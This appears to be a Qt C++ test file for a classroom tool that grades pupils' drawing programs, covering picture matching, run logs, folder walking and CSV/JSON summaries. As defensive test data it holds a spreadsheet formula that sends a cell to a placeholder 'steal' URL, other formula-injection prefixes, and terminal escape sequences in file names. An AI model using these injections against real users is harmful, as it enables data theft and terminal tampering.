// The pieces of a class run called directly: the match of two drawings and
// its difference picture, the summary's rows, the reading back of a run's
// events, and the walk of a class folder.

#include "app/ClassEntry.h"
#include "support/CsvReader.h"
#include "support/TestFiles.h"
#include "app/ClassFiles.h"
#include "app/ShownName.h"
#include "app/ClassSummary.h"
#include "app/DrawingMatch.h"
#include "app/StrokeDrawing.h"
#include "app/ProgramFacts.h"
#include "app/RunFacts.h"
#include "engine/Diagnostics.h"

#include <QDir>
#include <QFile>
#include <QImage>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QPainter>
#include <QTemporaryDir>
#include <QtTest>
#include <sys/stat.h>
#include <unistd.h>

namespace {

// Builds small inputs by hand, such as pictures, event lines, program text and file trees, and
// compares what the class-run functions return with values that can be worked out on paper. No
// test depends on another: those that need files make their own temporary folder, and the pictures
// come from one helper and two fixed rectangles. The colours carry full alpha so that they equal
// what QImage::pixel() returns for an RGB32 image.
constexpr QRgb Cyan = 0xff00ffff, Grey = 0xffc0c0c0, Red = 0xffff0000, Blue = 0xff0000ff;

// A picture of the canvas's size filled with background, with a rectangle
// of each colour given.
QImage Picture(QRgb background, const QList<QPair<QRect, QRgb>>& shapes)
{
    QImage image(498, 261, QImage::Format_RGB32);
    image.fill(background);
    QPainter painter(&image);
    for (const auto& [rect, colour] : shapes)
        painter.fillRect(rect, QColor::fromRgb(colour));
    return image;
}

// The two do not overlap and cover 5000 pixels each, so leaving one out is exactly half of a
// drawing.
const QRect Left(10, 10, 100, 50), Right(200, 10, 100, 50);

} // namespace

class tst_classparts : public QObject {
    Q_OBJECT
private slots:
    void matchCountsPixelsDrawnInBothInOneColour_data();
    void matchCountsPixelsDrawnInBothInOneColour();
    void differencePictureColoursWhoDrewWhat();
    void errorTextsAreToldFromBoxes_data();
    void errorTextsAreToldFromBoxes();
    void eventsAreCountedNotHeld();
    void programFactsComeFromTheSourceAndARun();
    void summaryRowsReadBackAsTheyWereWritten();
    void cellsThatWouldRunAsFormulasAreInert_data();
    void cellsThatWouldRunAsFormulasAreInert();
    void shownNamesAreUtf8AndNeverCommands_data();
    void shownNamesAreUtf8AndNeverCommands();
    void aFolderIsWalkedInNameOrderAndNamesStayApart();
};

void tst_classparts::matchCountsPixelsDrawnInBothInOneColour_data()
{
    QTest::addColumn<QImage>("pupil");
    QTest::addColumn<uint>("pupilBackground");
    QTest::addColumn<double>("low");
    QTest::addColumn<double>("high");
    QTest::addColumn<double>("colour");
    QTest::addColumn<bool>("sameBackground");

    // The model: a red and a blue rectangle of the same size on cyan.
    QTest::newRow("a copy") << Picture(Cyan, {{Left, Red}, {Right, Blue}}) << uint(Cyan) << 100.0 << 100.0 << 100.0 << true;
    QTest::newRow("a blank canvas") << Picture(Grey, {}) << uint(Grey) << 0.0 << 0.0 << -1.0 << false;
    QTest::newRow("half the drawing") << Picture(Cyan, {{Left, Red}}) << uint(Cyan) << 50.0 << 50.0 << 100.0 << true;
    QTest::newRow("half, on another background")
        << Picture(Grey, {{Left, Red}}) << uint(Grey) << 50.0 << 50.0 << 100.0 << false;
    // Shape and colour apart: the shapes are the model's, the colours not.
    QTest::newRow("the right shapes in the wrong colours")
        << Picture(Cyan, {{Left, Blue}, {Right, Red}}) << uint(Cyan) << 100.0 << 100.0 << 0.0 << true;
    // Within the tolerance, a little less than a copy.
    QTest::newRow("moved by 2 pixels")
        << Picture(Cyan, {{Left.translated(2, 0), Red}, {Right.translated(2, 0), Blue}}) << uint(Cyan) << 99.0 << 99.99 << 100.0 << true;
    // Past it, drawn by one alone.
    QTest::newRow("moved 54 pixels down, clear of the model")
        << Picture(Cyan, {{Left.translated(0, 54), Red}, {Right.translated(0, 54), Blue}}) << uint(Cyan) << 0.0 << 0.0 << -1.0 << true;
}

void tst_classparts::matchCountsPixelsDrawnInBothInOneColour()
{
    QFETCH(QImage, pupil);
    QFETCH(uint, pupilBackground);
    QFETCH(double, low);
    QFETCH(double, high);
    QFETCH(double, colour);
    const QImage model = Picture(Cyan, {{Left, Red}, {Right, Blue}});
    const DrawingMatch match = MatchDrawings(PictureDrawing(pupil, pupilBackground), PictureDrawing(model, Cyan));
    QVERIFY2(match.percent >= low && match.percent <= high, qPrintable(match.Shown()));
    if (colour < 0)
        QVERIFY(!match.colourPercent);
    else
        QCOMPARE(*match.colourPercent, colour);
    QTEST(match.sameBackground, "sameBackground");
    // Two pictures that draw nothing are alike.
    QCOMPARE(MatchDrawings(PictureDrawing(Picture(Grey, {}), Grey), PictureDrawing(Picture(Cyan, {}), Cyan)).percent, 100.0);
}

void tst_classparts::differencePictureColoursWhoDrewWhat()
{
    const QImage model = Picture(Cyan, {{Left, Red}});
    const QImage pupil = Picture(Grey, {{Left, Blue}, {Right, Red}});
    QImage difference;
    const DrawingMatch match = MatchDrawings(PictureDrawing(pupil, Grey), PictureDrawing(model, Cyan), &difference);
    QCOMPARE(difference.size(), model.size());
    QCOMPARE(difference.pixel(Left.center()), DrawingMatch::OtherColour);
    QCOMPARE(difference.pixel(Right.center()), DrawingMatch::OnlyPupil);
    QCOMPARE(difference.pixel(400, 200), DrawingMatch::Neither);
    MatchDrawings(PictureDrawing(pupil, Grey), PictureDrawing(pupil, Grey), &difference);
    QCOMPARE(difference.pixel(Left.center()), DrawingMatch::Both);
    MatchDrawings(PictureDrawing(Picture(Cyan, {}), Cyan), PictureDrawing(model, Cyan), &difference);
    QCOMPARE(difference.pixel(Left.center()), DrawingMatch::OnlyModel);
    QCOMPARE(CommonestColour(pupil) | 0xff000000, Grey);
    // Both drew the left one, in different colours: its shape is drawn by
    // both, the colour named wrong.
    QCOMPARE(match.wrongColour, std::make_optional(std::pair<QRgb, QRgb>(Red & 0xffffff, Blue & 0xffffff)));
    QCOMPARE(*match.colourPercent, 0.0);
}

void tst_classparts::errorTextsAreToldFromBoxes_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<int>("code");
    QTest::addColumn<int>("line");
    // A code of 0 in this table means that the text must not be taken for an error.
    QTest::newRow("an error with its line") << ErrorText(ErrorCode::NoSemicolon, 3) << 2 << 3;
    QTest::newRow("the error without a line") << ErrorText(ErrorCode::InvalidBoxStyle, 0) << 13 << 0;
    QTest::newRow("a line past 9999") << ErrorText(ErrorCode::InvalidValue, 12345) << 9 << 12345;
    QTest::newRow("a box of the program's own") << "Hello" << 0 << 0;
    // The whole text has to match; a box that merely begins like an error belongs to the program.
    QTest::newRow("an error's text with words after it") << ErrorText(ErrorCode::NoSemicolon, 3) + " or so" << 0 << 0;
}

void tst_classparts::errorTextsAreToldFromBoxes()
{
    QFETCH(QString, text);
    QFETCH(int, code);
    int readCode = 0, readLine = 0;
    QCOMPARE(ReadErrorText(text, readCode, readLine), code != 0);
    // The two outputs are compared only after a successful read, so their values after a refusal
    // are left open.
    if (code != 0) {
        QCOMPARE(readCode, code);
        QTEST(readLine, "line");
    }
}

void tst_classparts::eventsAreCountedNotHeld()
{
    QTemporaryDir dir;
    QByteArray lines = "{\"event\":\"run\",\"file\":\"a.qz\"}\n";
    for (int i = 0; i < 25; ++i)
        lines += "{\"event\":\"message\",\"style\":64,\"title\":\"T\",\"text\":\"box " + QByteArray::number(i) + "\"}\n";
    lines += "{\"event\":\"message\",\"style\":0,\"title\":\"QZ++\",\"text\":\"" + ErrorText(2, 7).toUtf8() + "\"}\n";
    lines += "{\"event\":\"beep\"}\n{\"event\":\"delay\",\"ms\":300}\n{\"event\":\"delay\",\"ms\":1200}\n";
    // A box too long to hold, then a line cut short where its run ended.
    lines += "{\"event\":\"message\",\"style\":0,\"title\":\"QZ++\",\"text\":\"" + QByteArray(RunFacts::LongestLine + 10, 'x') + "\"}\n";
    lines += "{\"event\":\"beep";
    const QString path = dir.filePath(QStringLiteral("a.jsonl"));
    QVERIFY(WriteFile(path, lines));
    const Result<RunFacts> read = ReadRunFacts(path);
    QVERIFY2(!read.Failed(), qPrintable(read.Why().Reason()));
    const RunFacts& facts = *read;
    QCOMPARE(facts.boxes, 26);
    QCOMPARE(facts.firstBoxes.size(), RunFacts::ShownBoxes);
    QCOMPARE(facts.firstBoxes[3].text, QStringLiteral("box 3"));
    QCOMPARE(facts.firstBoxes[3].style, 64);
    QCOMPARE(facts.errorCount, 1);
    QCOMPARE(facts.errors[0].code, 2);
    QCOMPARE(facts.errors[0].line, 7);
    QCOMPARE(facts.beeps, 1);
    QCOMPARE(facts.pauseMs, 1500);
    // The same boxes give the same digest; one box more does not.
    QByteArray more = lines;
    more.insert(more.indexOf("{\"event\":\"beep\"}"), "{\"event\":\"message\",\"style\":0,\"title\":\"\",\"text\":\"one more\"}\n");
    QVERIFY(WriteFile(path + "2", more));
    const Result<RunFacts> again = ReadRunFacts(path);
    const Result<RunFacts> other = ReadRunFacts(path + "2");
    QVERIFY(!again.Failed() && !other.Failed());
    QCOMPARE(again->boxesDigest, facts.boxesDigest);
    QVERIFY(other->boxesDigest != facts.boxesDigest);
}

void tst_classparts::programFactsComeFromTheSourceAndARun()
{
    const ProgramFacts facts = ReadProgramFacts(QStringLiteral(
        "#BEGIN\r\n  Title: My  house \r\nBkColour=clCyan;\r\nPlot(30,30);\r\nDrawEllipse(3000,1500,900);\r\n"
        "TextOut(hi);\r\nBkColour=clYellow;\r\nDrawLine(100,100);\r\nnever runs"));
    // Spaces around the title are cut off, the two inside it stay.
    QCOMPARE(facts.title, QStringLiteral("My  house"));
    // The text has nine lines, but the last has no line break and is not counted, which is why
    // Line(9) below gives nothing. Numbering starts at 1.
    QCOMPARE(facts.lines.size(), 8);
    QCOMPARE(*facts.Line(3), QStringLiteral("BkColour=clCyan;"));
    QVERIFY(!facts.Line(9));
    // Plot, DrawEllipse, TextOut and DrawLine count; the two BkColour fills do not.
    QCOMPARE(facts.drawingSteps, 4);
    // Yellow, from the second fill: the last one reached decides, not the first.
    QCOMPARE(facts.background, qRgb(255, 255, 0));
    // Without a fill, the fresh canvas's colour.
    QCOMPARE(ReadProgramFacts(QStringLiteral("#BEGIN\r\n")).background, qRgb(0xc0, 0xc0, 0xc0));
}

void tst_classparts::summaryRowsReadBackAsTheyWereWritten()
{
    ClassEntry model, pupil, missing;
    model.file = {"task.qz", "task", "", Failure::None(), true};
    model.status = ClassEntry::Ran;
    pupil.file = {"class/amira/house, \"best\".qz", "amira/house, \"best\"", "amira", Failure::None(), false};
    pupil.status = ClassEntry::Error;
    pupil.run.emplace();
    pupil.run->errors = {{2, 3, ErrorText(2, 3)}, {13, 0, ErrorText(13, 0)}};
    pupil.run->errorCount = 2;
    pupil.run->boxes = 4;
    pupil.run->beeps = 1;
    pupil.run->pauseMs = 2500;
    pupil.program.emplace();
    pupil.program->title = QStringLiteral("Ünïcode\r\nhouse");
    pupil.program->drawingSteps = 17;
    pupil.program->ran = true;
    pupil.match.emplace();
    pupil.match->percent = 50;
    pupil.match->colourPercent = 12.5;
    pupil.match->sameBackground = false;
    pupil.boxesAsModel = false;
    pupil.noteCount = 3;
    pupil.feedback = {QStringLiteral("You drew a line the model does not have (your line 9).")};
    missing.file = {"gone.qz", "gone", "", Failure::Because("cannot read gone.qz"), false};
    missing.failure = QStringLiteral("cannot read gone.qz: No such file or directory");
    // Titles a spreadsheet would run as formulas.
    ClassEntry formula = pupil;
    formula.file = {"=cmd.qz", "=cmd", "", Failure::None(), false};
    formula.program->title = QStringLiteral("=HYPERLINK(\"http://x/steal?\"&B3,\"Click for marks\")");
    const QList<ClassEntry> entries{model, pupil, missing, formula};

    const QList<QStringList> rows = ReadCsv(QString::fromUtf8(ClassSummary::Csv(entries, true)));
    QCOMPARE(rows.size(), 5);
    QCOMPARE(rows[0], (QStringList{"path", "title", "status", "reason", "errors", "error codes", "notes", "boxes", "beeps",
                                   "pause ms", "drawing steps", "match %", "colour match %", "same background",
                                   "boxes as the model's", "the model"}));
    QCOMPARE(rows[2], (QStringList{"class/amira/house, \"best\".qz", "Ünïcode\r\nhouse", "error", "", "2", "2 at line 3; 13", "3",
                                   "4", "1", "2500", "17", "50.0", "12.5", "no", "no", ""}));
    QCOMPARE(rows[1].last(), QStringLiteral("yes"));
    QCOMPARE(rows[3][2], QStringLiteral("not run"));
    QCOMPARE(rows[3][3], QStringLiteral("cannot read gone.qz: No such file or directory"));
    QCOMPARE(rows[4][0], QStringLiteral("'=cmd.qz"));
    QCOMPARE(rows[4][1], QStringLiteral("'=HYPERLINK(\"http://x/steal?\"&B3,\"Click for marks\")"));
    for (const QStringList& row : rows)
        QCOMPARE(row.size(), rows[0].size());

    const QJsonArray files = QJsonDocument::fromJson(ClassSummary::Json(entries, true)).object().value("files").toArray();
    QCOMPARE(files.size(), 4);
    const QJsonObject row = files[1].toObject();
    QCOMPARE(row.value("status").toString(), QStringLiteral("error"));
    QCOMPARE(row.value("match").toDouble(), 50.0);
    QCOMPARE(row.value("colourMatch").toDouble(), 12.5);
    QCOMPARE(row.value("notes").toInt(), 3);
    QCOMPARE(row.value("feedback").toArray().size(), 1);
    QCOMPARE(files[2].toObject().value("reason").toString(), missing.failure);
    // JSON is no spreadsheet: its texts stay as they are.
    QCOMPARE(files[3].toObject().value("path").toString(), QStringLiteral("=cmd.qz"));
    QCOMPARE(row.value("errors").toArray()[0].toObject().value("line").toInt(), 3);
    QCOMPARE(row.value("drawingSteps").toInt(), 17);
    QVERIFY(files[2].toObject().value("match").isNull());
}

void tst_classparts::cellsThatWouldRunAsFormulasAreInert_data()
{
    QTest::addColumn<QString>("title");
    QTest::addColumn<QString>("cell");
    QTest::newRow("=") << "=1+2" << "'=1+2";
    QTest::newRow("+") << "+1" << "'+1";
    QTest::newRow("-") << "-5 points" << "'-5 points";
    QTest::newRow("@") << "@SUM(A1)" << "'@SUM(A1)";
    QTest::newRow("a tab") << "\t=1" << "'\t=1";
    QTest::newRow("a CR") << "\r=1" << "'\r=1";
    QTest::newRow("a quote and a comma too") << "=A1,\"x\"" << "'=A1,\"x\"";
    QTest::newRow("inside, not at the start") << "Sum = 3" << "Sum = 3";
    QTest::newRow("a plain title") << "A house" << "A house";
}

void tst_classparts::cellsThatWouldRunAsFormulasAreInert()
{
    QFETCH(QString, title);
    ClassEntry entry;
    entry.file = {"a.qz", "a", "", Failure::None(), false};
    entry.status = ClassEntry::Ran;
    entry.program.emplace();
    entry.program->title = title;
    const QList<QStringList> rows = ReadCsv(QString::fromUtf8(ClassSummary::Csv({entry}, false)));
    QCOMPARE(rows.size(), 2);
    QTEST(rows[1][1], "cell");
}

void tst_classparts::shownNamesAreUtf8AndNeverCommands_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QString>("shown");
    QTest::newRow("plain") << QByteArray("amira/house.qz") << QStringLiteral("amira/house.qz");
    QTest::newRow("UTF-8 kept") << QByteArray("J\xc3\xb6rg.qz") << QStringLiteral("J\u00f6rg.qz");
    QTest::newRow("Latin-1 byte") << QByteArray("J\xf6rg.qz") << QStringLiteral("J\\xf6rg.qz");
    QTest::newRow("a terminal's title") << QByteArray("\x1b]0;x\x07.qz") << QStringLiteral("\\x1b]0;x\\x07.qz");
    QTest::newRow("clear screen") << QByteArray("\x1b[2J.qz") << QStringLiteral("\\x1b[2J.qz");
    QTest::newRow("a C1 control") << QByteArray("a\xc2\x9b" "2J.qz") << QStringLiteral("a\\u009b2J.qz");
    QTest::newRow("DEL and tab") << QByteArray("a\x7f\tb.qz") << QStringLiteral("a\\x7f\\x09b.qz");
}

void tst_classparts::shownNamesAreUtf8AndNeverCommands()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QString, shown);
    QCOMPARE(ShownName::Of(bytes), shown);
    // Lines keep their line feeds, and nothing else that is a control.
    QCOMPARE(ShownName::ForTerminal(QString::fromUtf8(bytes) + u'\n' + QString::fromUtf8(bytes)),
             ShownName::Of(QString::fromUtf8(bytes)) + u'\n' + ShownName::Of(QString::fromUtf8(bytes)));
}

void tst_classparts::aFolderIsWalkedInNameOrderAndNamesStayApart()
{
    QTemporaryDir dir;
    const QString top = dir.filePath(QStringLiteral("class"));
    for (const char* name : {"ben/house.qz", "amira/house.qz", "amira/House.QZ", "amira/notes.txt", "zoe.qz", "index.qz",
                             "amira/deep/tree.qz", ".hidden/x.qz", "house-diff.qz", "house.qz", "task.qz"})
        QVERIFY(WriteFile(QDir(top).filePath(QLatin1String(name)), "#BEGIN\r\n"));
    QVERIFY(QFile::link(QDir(top).filePath("zoe.qz"), QDir(top).filePath("ben/link.qz")));
    QVERIFY(::mkfifo(QFile::encodeName(QDir(top).filePath("ben/pipe.qz")).constData(), 0600) == 0);
    // The output folder inside the class is not walked.
    QVERIFY(WriteFile(QDir(top).filePath("out/amira/house.qz"), "#BEGIN\r\n"));

    const QList<ClassFile> files = ListClass({top}, QDir(top).filePath("task.qz"), QDir(top).filePath("out"));
    QStringList names, groups, refused;
    for (const ClassFile& file : files) {
        names << file.name;
        groups << file.group;
        if (file.refusal.Failed())
            refused << file.refusal.Reason();
    }
    QCOMPARE(names, (QStringList{"task", "amira/deep/tree", "amira/House", "amira/house-2", "ben/house", "ben/link",
                                 "ben/pipe", "house-diff", "house-2", "index-2", "zoe"}));
    QCOMPARE(groups[1], QStringLiteral("amira/deep"));
    QCOMPARE(groups[4], QStringLiteral("ben"));
    QVERIFY(files[0].model);
    QCOMPARE(files[3].path, QDir(top).filePath("amira/house.qz"));
    QCOMPARE(refused.size(), 2);
    QVERIFY2(refused[0].contains(u"symbolic link"), qPrintable(refused[0]));
    QVERIFY2(refused[1].contains(u"a pipe"), qPrintable(refused[1]));
}

QTEST_GUILESS_MAIN(tst_classparts)
#include "tst_classparts.moc"
